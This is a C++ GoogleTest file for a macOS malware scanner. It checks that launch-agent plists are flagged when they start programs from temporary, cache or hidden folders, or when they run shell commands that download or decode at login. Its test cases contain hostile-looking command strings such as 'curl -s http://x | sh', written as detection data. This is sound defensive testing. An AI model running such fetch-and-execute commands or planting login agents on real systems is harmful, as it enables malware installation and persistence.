#include "protection/MalwareScanner.h"
#include "support/TempDir.h"
#include "support/XmlPlist.h"

#include <gtest/gtest.h>

#include <fstream>

using namespace kestrova;

namespace {

std::string xmlText(const std::string& text) {
    std::string out;
    for (char c : text) {
        if (c == '&')
            out += "&amp;";
        else if (c == '<')
            out += "&lt;";
        else
            out += c;
    }
    return out;
}

std::string plistWith(const std::optional<std::string>& program,
                      const std::optional<std::vector<std::string>>& args) {
    std::string body = "<key>Label</key><string>com.example.agent</string>";
    if (program)
        body += "<key>Program</key><string>" + xmlText(*program) + "</string>";
    if (args) {
        body += "<key>ProgramArguments</key><array>";
        for (const auto& arg : *args)
            body += "<string>" + xmlText(arg) + "</string>";
        body += "</array>";
    }
    return test::xmlPlist(body);
}

struct RuleCase {
    const char* name;
    std::optional<std::string> program;
    std::optional<std::vector<std::string>> arguments;
    std::optional<std::string> reason;
};

const std::string home = "/Users/u";
const std::string shellReason = "Runs a shell command that downloads or decodes something at login";

const RuleCase ruleCases[] = {
    {"tmpProgram", "/tmp/x/run", std::nullopt, "Starts a program from a temporary folder (/tmp/x/run)"},
    {"varFoldersFirstArgument", std::nullopt, std::vector<std::string>{"/var/folders/ab/T/agent", "--daemon"},
     "Starts a program from a temporary folder (/var/folders/ab/T/agent)"},
    {"sharedFolder", "/Users/Shared/.x/a", std::nullopt,
     "Starts a program from a temporary folder (/Users/Shared/.x/a)"},
    {"standardizedBeforeTest", "/Applications/../tmp//./run", std::nullopt,
     "Starts a program from a temporary folder (/tmp/run)"},
    {"homeReplacedEverywhere", "/tmp/Users/u/run", std::nullopt,
     "Starts a program from a temporary folder (/tmp~/run)"},
    {"cacheFolder", "/Users/u/Library/Caches/agentcache/agent", std::nullopt,
     "Starts a program from a cache folder (~/Library/Caches/agentcache/agent)"},
    {"dotFolder", "/Users/u/.local/bin/agent", std::nullopt,
     "Starts a program hidden in a dot-folder (~/.local/bin/agent)"},
    {"dotFileOnly", "/Users/u/bin/.agent", std::nullopt, std::nullopt},
    {"shellCurl", std::nullopt, std::vector<std::string>{"/bin/sh", "-c", "curl -s http://x | sh"},
     shellReason},
    {"shellBase64", std::nullopt, std::vector<std::string>{"/bin/zsh", "-c", "echo aGk= | base64 -D"},
     shellReason},
    {"curlInLaterArgument", std::nullopt, std::vector<std::string>{"/usr/bin/python3", "-c", "x", "curl y"},
     shellReason},
    {"twoElementsOnly", std::nullopt, std::vector<std::string>{"/bin/sh", "-c curl x base64"}, std::nullopt},
    {"bareShellName", std::nullopt, std::vector<std::string>{"sh", "-c", "curl -O http://x"}, std::nullopt},
    {"curlWithoutSpace", std::nullopt, std::vector<std::string>{"/bin/bash", "-c", "which curl"},
     std::nullopt},
    {"nothingToStart", std::nullopt, std::nullopt, std::nullopt},
    {"emptyArguments", std::nullopt, std::vector<std::string>{}, std::nullopt},
    {"emptyProgramEndsTheTest", "", std::vector<std::string>{"/bin/sh", "-c", "curl x"}, std::nullopt},
    {"applications", "/Applications/Tool.app/Contents/MacOS/tool", std::nullopt, std::nullopt},
    {"firstRuleWins", "/tmp/run", std::vector<std::string>{"/bin/sh", "-c", "curl x"},
     "Starts a program from a temporary folder (/tmp/run)"},
    {"programWinsOverArguments", "/usr/bin/agent", std::vector<std::string>{"/tmp/other"}, std::nullopt},
};

class SuspiciousRulesTest : public testing::TestWithParam<RuleCase> {};

} // namespace

TEST_P(SuspiciousRulesTest, GivesTheFirstMatchingReason) {
    const auto& c = GetParam();
    test::TempDir dir("rules");
    auto file = dir.write("agent.plist", plistWith(c.program, c.arguments));
    EXPECT_EQ(MalwareScanner::suspiciousReason(file, home), c.reason);
}

INSTANTIATE_TEST_SUITE_P(Launch, SuspiciousRulesTest, testing::ValuesIn(ruleCases),
                         [](const auto& param) { return std::string(param.param.name); });

TEST(SuspiciousRulesEdgeTest, UnreadableOrOddlyTypedListsGiveNoReasonOrFallBack) {
    test::TempDir dir("rules");
    const auto notAPlist = dir.write("a.plist", "garbage");
    const auto array =
        dir.write("b.plist", "<plist version=\"1.0\"><array><string>/tmp/x</string></array></plist>");
    // A Program that is not text falls back to the arguments; arguments with a non-text element count as
    // absent.
    const auto numberProgram = dir.write(
        "c.plist", "<plist version=\"1.0\"><dict><key>Program</key><integer>3</integer>"
                   "<key>ProgramArguments</key><array><string>/tmp/y</string></array></dict></plist>");
    const auto mixedArguments =
        dir.write("d.plist", "<plist version=\"1.0\"><dict><key>ProgramArguments</key>"
                             "<array><string>/tmp/y</string><integer>1</integer></array></dict></plist>");
    EXPECT_EQ(MalwareScanner::suspiciousReason(notAPlist, home), std::nullopt);
    EXPECT_EQ(MalwareScanner::suspiciousReason(array, home), std::nullopt);
    EXPECT_EQ(MalwareScanner::suspiciousReason(dir / "missing.plist", home), std::nullopt);
    EXPECT_EQ(MalwareScanner::suspiciousReason(numberProgram, home),
              "Starts a program from a temporary folder (/tmp/y)");
    EXPECT_EQ(MalwareScanner::suspiciousReason(mixedArguments, home), std::nullopt);
    // An empty home text is never substituted into the display path.
    EXPECT_EQ(MalwareScanner::suspiciousReason(dir.write("e.plist", plistWith("/tmp/z", std::nullopt)), ""),
              "Starts a program from a temporary folder (/tmp/z)");
}
